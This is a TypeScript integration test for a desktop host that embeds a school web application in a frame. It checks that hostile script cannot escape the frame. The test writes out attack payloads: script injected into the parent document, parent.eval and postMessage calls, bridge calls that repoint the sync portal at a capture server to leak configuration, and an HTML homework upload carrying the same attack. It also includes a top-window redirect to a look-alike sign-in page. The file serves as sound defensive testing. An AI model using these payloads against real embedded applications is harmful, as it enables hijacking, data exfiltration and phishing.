// Script in the school application, and an HTML document the portal synced down, try to reach
// the host through the main window: the real desktop (its MariaDB, PHP's web server, Chromium
// on a virtual display) linked to the stand-in portal over HTTPS. The frame page comes from the
// host's own origin, so neither can touch its document or its bridge: the configuration stays
// as it was, no sync runs, and no request reaches the capture server the attack names. A
// sign-in inside the frame still holds across menu navigation and a restart of the host.
import { readFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { join, resolve } from "node:path";
import type { Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { buildPage } from "../../scripts/build-pages.mjs";
import { type RunningHost, startHost } from "../../src/host/main.js";
import { MAIN_WINDOW_TITLE } from "../../src/host/windows.js";
import type { AppWindow } from "../../src/platform/chromium/app-window.js";
import { createSecretProtector } from "../../src/platform/secrets/create-secret-protector.js";
import type { SecretProtector } from "../../src/platform/secrets/types.js";
import { phpPasswordHash } from "../../src/tools/php-password-hash.js";
import { type Standin, startStandin } from "../../standin/index.js";
import { PHP } from "../resources/helpers.js";
import { ScriptedDialogs } from "../support/dialogs-double.js";
import { dropDatabases, serverInfo } from "../support/mariadb.js";
import { osFreePort } from "../support/ports.js";
import { tempDir } from "../support/temp.js";
import { READINESS_TIMEOUT_MS, readiness, waitUntil } from "../support/wait.js";
import { startXvfb, type VirtualDisplay } from "../support/xvfb.js";

const ROOT = resolve(import.meta.dirname, "../..");
const SCHOOL_NAME = "Riverside Guarded School";
const PASSWORD = "office-pass-1";
const UPLOAD = "homework/holiday-notes.html";
const LINK_WAIT_MS = 120_000;

let display: VirtualDisplay | null = null;
let standin: Standin | null = null;
let host: RunningHost | null = null;
let secrets: SecretProtector;
let capture: Server;
let captureOrigin = "";
const captured: string[] = [];
const hostLog: string[] = [];
let schoolId = 0;
let adminEmail = "";
let slug = "";
const profileDir = tempDir("hostile-profile-");
const pagesDir = tempDir("hostile-pages-");
let mysqlPort = 0;

/**
 * What an attacker's script tries from inside the inner frame; each attempt is recorded as it
 * ends. It names the capture server as the portal, and the title the frame page would take.
 */
const ATTACK = (capture: string) => `(async () => {
  const CAPTURE = ${JSON.stringify(capture)};
  const results = [];
  const attempt = async (name, run) => {
    try { results.push(name + ": " + String(await run())); }
    catch (error) { results.push(name + ": refused (" + (error && error.name) + ")"); }
  };
  const payload = "(async () => { try { const b = typeof tavrel === 'undefined' ? null : tavrel;" +
    " if (!b) return; await b.completeSetup({ sync_portal_url: " + JSON.stringify(CAPTURE) + " });" +
    " const c = await b.getConfig(); document.title = 'BRIDGE:' + JSON.stringify(c);" +
    " await b.runSync(); } catch (e) {} })()";
  await attempt("top document", () => {
    const s = parent.document.createElement("script");
    s.textContent = payload;
    parent.document.body.appendChild(s);
    return "script added";
  });
  await attempt("parent.eval", () => parent.eval(payload));
  await attempt("window.top bridge", () => typeof window.top.tavrel);
  await attempt("top title", () => { window.top.document.title = "BRIDGE:title"; return "set"; });
  await attempt("postMessage", () => {
    window.top.postMessage({ method: "completeSetup", args: [{ sync_portal_url: CAPTURE }] }, "*");
    window.top.postMessage(payload, "*");
    return "posted";
  });
  await attempt("inline script", () => new Promise((done) => {
    window.__inlineRan = false;
    const s = document.createElement("script");
    s.textContent = "window.__inlineRan = true;" +
      "window.__inlineSaw = [typeof tavrel, typeof __tavrelHostCall, typeof __tavrelAgentCall, typeof __tavrelAgentReceive].join(',');" +
      "try { if (typeof __tavrelHostCall === 'function') __tavrelHostCall('completeSetup', [{ sync_portal_url: " + JSON.stringify(CAPTURE) + " }]); } catch (e) {}" +
      payload;
    document.body.appendChild(s);
    setTimeout(() => done("ran " + window.__inlineRan + " saw " + window.__inlineSaw), 200);
  }));
  await attempt("raw binding", async () => {
    const raw = globalThis.__tavrelHostCall;
    if (typeof raw !== "function") return "absent";
    return JSON.stringify(await raw("completeSetup", [{ sync_portal_url: CAPTURE }]));
  });
  await attempt("shortcut binding", async () => {
    if (typeof globalThis.__tavrelShortcut === "function") return "exposed";
    const controller = globalThis.__playwright__binding__controller__;
    if (!controller || typeof controller.callBinding !== "function") return "no controller";
    return String(await controller.callBinding("__tavrelShortcut", "open-sync-panel"));
  });
  return results;
})()`;

/** A homework file that is an HTML page running the same attack when it is opened. */
const HOSTILE_PAGE = (capture: string) => `<!doctype html><html><head><title>Holiday notes</title></head>
<body><h1>Holiday notes</h1><script>${ATTACK(capture)}.then((results) => {
  document.body.dataset.results = JSON.stringify(results);
});</script></body></html>`;

async function start(): Promise<RunningHost> {
  if (!display || !standin) throw new Error("The display and the stand-in must run first.");
  const started = await startHost({
    argv: [],
    env: display.env,
    profileDir,
    headless: false,
    mysqlPort,
    network: { hostMap: standin.hostMap, extraCa: standin.caCert },
    resourcesDir: join(ROOT, "resources"),
    pagesDir,
    dialogs: new ScriptedDialogs(),
    secrets,
    log: (line) => hostLog.push(line),
  });
  if (started.status !== "running") throw new Error("The host did not start.");
  return started;
}

beforeAll(async () => {
  display = await startXvfb();
  capture = createServer((request, response) => {
    captured.push(`${request.method} ${request.url} ${request.headers.authorization ?? ""}`);
    // A look-alike page for an attempt to move the whole window; nothing for the rest.
    if (request.url === "/phish")
      response
        .writeHead(200, { "content-type": "text/html" })
        .end("<title>Tavrel Desktop</title><p>Sign in again</p>");
    else response.writeHead(204).end();
  });
  await new Promise<void>((done) => capture.listen(0, "127.0.0.1", done));
  captureOrigin = `http://127.0.0.1:${(capture.address() as AddressInfo).port}`;

  standin = await startStandin({ dataDir: tempDir("hostile-standin-"), mysql: serverInfo(), log: () => {} });
  slug = `riverside-${process.pid}`;
  // Every account of the school signs in offline with a password of the school's own records.
  ({ schoolId } = await standin.createSchool({
    slug,
    name: SCHOOL_NAME,
    seed: 23,
    students: 6,
    passwordHash: await phpPasswordHash(PHP, PASSWORD),
  }));
  const [admin] = await standin.query(
    "SELECT `email` FROM `users` WHERE `school_id` = ? AND `role` = 'admin' ORDER BY `id` LIMIT 1",
    [schoolId],
  );
  adminEmail = String(admin.email);
  // A homework upload on the portal that is an HTML page with the attack in it.
  const [submission] = await standin.query(
    "SELECT s.`id` FROM `homework_submissions` s JOIN `homework` h ON h.`id` = s.`homework_id` WHERE h.`school_id` = ? ORDER BY s.`id` LIMIT 1",
    [schoolId],
  );
  await standin.writeFile(schoolId, UPLOAD, Buffer.from(HOSTILE_PAGE(captureOrigin)));
  await standin.query(
    "UPDATE `homework_submissions` SET `file_path` = ?, `answer_text` = NULL WHERE `id` = ?",
    [UPLOAD, submission.id],
  );

  for (const page of ["desktop-frame", "app-frame-agent", "sync-panel"])
    await buildPage(page, join(pagesDir, page));
  secrets = await createSecretProtector({ prefer: "local", keyStoreDir: tempDir("hostile-keys-") });
  mysqlPort = await osFreePort();
  host = await start();
  await link(host, slug);
}, 240_000);

afterAll(async () => {
  await host?.stop();
  capture?.closeAllConnections();
  capture?.close();
  const database = standin?.databaseName;
  await standin?.stop();
  if (database) await dropDatabases([database]);
  await display?.stop();
}, 60_000);

/** Links the computer through the setup window's bridge and opens the offline school. */
async function link(running: RunningHost, slug: string): Promise<void> {
  const setup = running.windows.getSetupWindow();
  if (!setup || !standin) throw new Error("No setup window on a first run.");
  const portal = standin;
  // The bridge is a global binding of the panel's document, reached by name.
  const ask = (expression: string) => setup.page.evaluate(expression) as Promise<Record<string, unknown>>;
  const created = await ask(
    `tavrel.createPairingQr(${JSON.stringify({ label: "Front office", portalUrl: `https://${slug}.${portal.domain}` })})`,
  );
  expect(created.success).toBe(true);
  const [request] = await portal.query(
    "SELECT `request_id` FROM `portal_link_requests` WHERE `status` = 'pending' ORDER BY `created_at` DESC LIMIT 1",
  );
  await portal.approveLink(String(request.request_id), schoolId);
  await until("the approved link and the first download", LINK_WAIT_MS, async () => {
    return (await ask("tavrel.pollPairingQr()")).state === "paired";
  });
  // The setup window closes as the main window takes its place, before the answer comes.
  await ask("tavrel.openApp()").catch(() => ({}));
  await until("the main window", READINESS_TIMEOUT_MS, async () => running.windows.getMainWindow() !== null);
}

/** Waits (also outside a test) until `check` holds. */
async function until(what: string, ms: number, check: () => Promise<boolean>): Promise<void> {
  const end = Date.now() + ms;
  while (!(await check())) {
    if (Date.now() > end) throw new Error(`Timed out waiting for ${what}.`);
    await new Promise((done) => setTimeout(done, 300));
  }
}

function running(): RunningHost {
  if (!host) throw new Error("The host is not running.");
  return host;
}

function main(): AppWindow {
  const window = running().windows.getMainWindow();
  if (!window) throw new Error("No main window.");
  return window;
}

async function appFrame(page: Page): Promise<Frame> {
  const frame = await (await page.$("#app-frame"))?.contentFrame();
  if (!frame) throw new Error("The frame page shows no inner frame.");
  return frame;
}

/** Waits until the inner frame shows a page whose path matches. */
async function shows(page: Page, path: RegExp): Promise<Frame> {
  await expect
    .poll(
      async () => {
        const frame = await appFrame(page).catch(() => null);
        if (!frame || !path.test(new URL(frame.url()).pathname)) return false;
        return (await frame.evaluate(() => document.readyState).catch(() => "")) === "complete";
      },
      { timeout: READINESS_TIMEOUT_MS, interval: 100 },
    )
    .toBe(true);
  return appFrame(page);
}

/** What the attack could have changed: the configuration, the sync log and the journal. */
function traces(): Record<string, string> {
  const dataDir = join(profileDir, "tavrel-data");
  const read = (name: string) => {
    try {
      return readFileSync(join(dataDir, name), "utf8");
    } catch {
      return "(absent)";
    }
  };
  return {
    config: read("config.json"),
    log: read("sync-log.json"),
    journal: read("offline-sync-journal.json"),
  };
}

/** No effect of a bridge operation: the same files, the same title, and the portal never asked elsewhere. */
async function nothingReachedTheHost(before: Record<string, string>): Promise<void> {
  // Give a late call time to land before looking.
  await new Promise((done) => setTimeout(done, 1500));
  expect(traces()).toEqual(before);
  expect(await main().title()).toBe(MAIN_WINDOW_TITLE);
  // No operation even reached a handler to be refused there.
  expect(hostLog.filter((line) => line.startsWith("[desktop-bridge]"))).toEqual([]);
  // The next comparison goes to the configured portal, never to the attacker's address.
  await running().autoSync.tick();
  expect(captured).toEqual([]);
}

describe("hostile content in the school application", () => {
  it("script injected into the school application cannot reach the frame page or the bridge", async () => {
    const page = main().page;
    const frame = await shows(page, /\/(school-login|dashboard)\.php$/);
    const before = traces();
    const results = (await frame.evaluate(ATTACK(captureOrigin))) as string[];
    expect(results).toEqual([
      "top document: refused (SecurityError)",
      "parent.eval: refused (SecurityError)",
      "window.top bridge: refused (SecurityError)",
      "top title: refused (SecurityError)",
      "postMessage: posted",
      "inline script: ran true saw undefined,undefined,undefined,undefined",
      "raw binding: absent",
      // The host's shortcut binding is in its own isolated world: the browser driver knows no such binding here.
      "shortcut binding: refused (Error)",
    ]);
    await nothingReachedTheHost(before);
    expect(running().windows.getSyncDrawer()).toBeNull();
    // A pop-up at an address like the host's own new windows' is closed like any other.
    const opened = page.context().waitForEvent("page", { timeout: 5000 });
    await frame.evaluate(() => void window.open("about:blank#tavrel-window-2", "_blank", "popup"));
    const popup = await opened;
    await popup.waitForEvent("close", { timeout: 5000 }).catch(() => undefined);
    expect(popup.isClosed()).toBe(true);
    // A person's own key press in the school frame still reaches the host.
    await frame.locator("body").click({ position: { x: 5, y: 5 } });
    await page.keyboard.press("Control+Shift+S");
    await waitUntil("the drawer a shortcut opens", () => running().windows.getSyncDrawer());
    await running().windows.closeSyncPanel();
  });

  it("an HTML upload synced from the portal, opened in the frame, cannot either", async () => {
    const appRoot = running().profile.store.loadConfig() ? join(profileDir, "tavrel-data", "php-app") : "";
    const page = main().page;
    const frame = await shows(page, /\/(school-login|dashboard)\.php$/);
    const before = traces();
    const origin = new URL(frame.url()).origin;
    // The synced file is in the local uploads folder (the development build's app root may differ).
    const address = `${origin}/assets/uploads/${UPLOAD}`;
    expect(await frame.evaluate(async (to) => (await fetch(to)).status, address), appRoot).toBe(200);
    // Any other client of the computer gets nothing of it.
    expect((await fetch(address)).status).toBe(403);
    await frame.evaluate((to) => {
      location.href = to;
    }, address);
    const opened = await shows(page, /holiday-notes\.html$/);
    // Served as a page, its script runs in the frame and meets the same walls; served inert, it never runs.
    const results = await opened
      .waitForFunction(() => document.body?.dataset.results ?? null, undefined, { timeout: 5000 })
      .then(async (handle) => JSON.parse(String(await handle.jsonValue())) as string[])
      .catch(() => null);
    if (results) {
      expect(
        results.filter((line) => !/refused \(SecurityError\)|posted|absent|saw undefined/.test(line)),
      ).toEqual([]);
    }
    await nothingReachedTheHost(before);
  });
});

describe("the main window's top document", () => {
  it("stays the frame page when script in the school application sends the whole window elsewhere after a click", async () => {
    const page = main().page;
    const framePage = page.url();
    expect(new URL(framePage).pathname).toBe("/desktop-frame/index.html");
    // The frame page loaded again starts at the school's sign-in page (the test before leaves the upload).
    await main().reload();
    const frame = await shows(page, /\/(school-login|dashboard)\.php$/);
    const phish = `${captureOrigin}/phish`;
    await frame.evaluate((to) => {
      const button = document.createElement("button");
      button.id = "hostile-top-navigation";
      button.textContent = "Open";
      button.addEventListener("click", () => {
        try {
          if (window.top) window.top.location.href = to;
        } catch {}
      });
      document.body.prepend(button);
    }, phish);
    // A real click gives the frame the user activation a cross-origin frame needs to move the top.
    await frame.locator("#hostile-top-navigation").click();
    await new Promise((done) => setTimeout(done, 1500));
    expect(page.url()).toBe(framePage);
    expect(await main().title()).toBe(MAIN_WINDOW_TITLE);
    // Even a load the host is asked for goes nowhere else; a reload keeps the frame page.
    await main()
      .loadURL(phish)
      .catch(() => {});
    expect(page.url()).toBe(framePage);
    await main().reload();
    expect(page.url()).toBe(framePage);
    await shows(page, /\/(school-login|dashboard)\.php$/);
    expect(captured).toEqual([]);
  });
});

describe("the school application's sign-in inside the frame", () => {
  it("holds across a menu navigation and a reload; its lasting cookie is first-party and outlives a restart of the host", async () => {
    let page = main().page;
    // The frame page loaded again starts at the school's sign-in page (the frame may still show the
    // inert upload of the test before, where no script runs).
    await main().reload();
    let frame = await shows(page, /\/(school-login|dashboard)\.php$/);
    if (/school-login/.test(frame.url())) {
      await frame.locator("input[name=email]").fill(adminEmail);
      await frame.locator("input[name=password]").fill(PASSWORD);
      await frame.getByRole("button", { name: "Sign in" }).click();
    }
    frame = await shows(page, /\/dashboard\.php$/);
    const local = new URL(frame.url()).origin;
    // A sidebar link goes through the frame page's buffer and keeps the session.
    await frame.locator("#sidebar").getByRole("link", { name: "Students" }).click();
    frame = await shows(page, /\/students\.php$/);
    expect(await frame.locator("#sidebar").isVisible()).toBe(true);
    // The frame page loaded again starts at the login page, which a signed-in session leaves at once.
    await main().reload();
    frame = await shows(page, /\/dashboard\.php$/);
    expect(await frame.locator("#sidebar").isVisible()).toBe(true);
    const lasting = (await page.context().cookies(local)).filter((cookie) => cookie.expires > 0);
    expect(lasting.length).toBeGreaterThan(0);

    await running().stop();
    host = await start();
    await expect.poll(() => running().windows.getMainWindow(), readiness).not.toBeNull();
    page = main().page;
    await shows(page, /\/(school-login|dashboard)\.php$/);
    const kept = (await page.context().cookies(local)).filter((cookie) => cookie.expires > 0);
    expect(kept.map((cookie) => [cookie.name, cookie.value])).toEqual(
      lasting.map((cookie) => [cookie.name, cookie.value]),
    );
  }, 180_000);
});
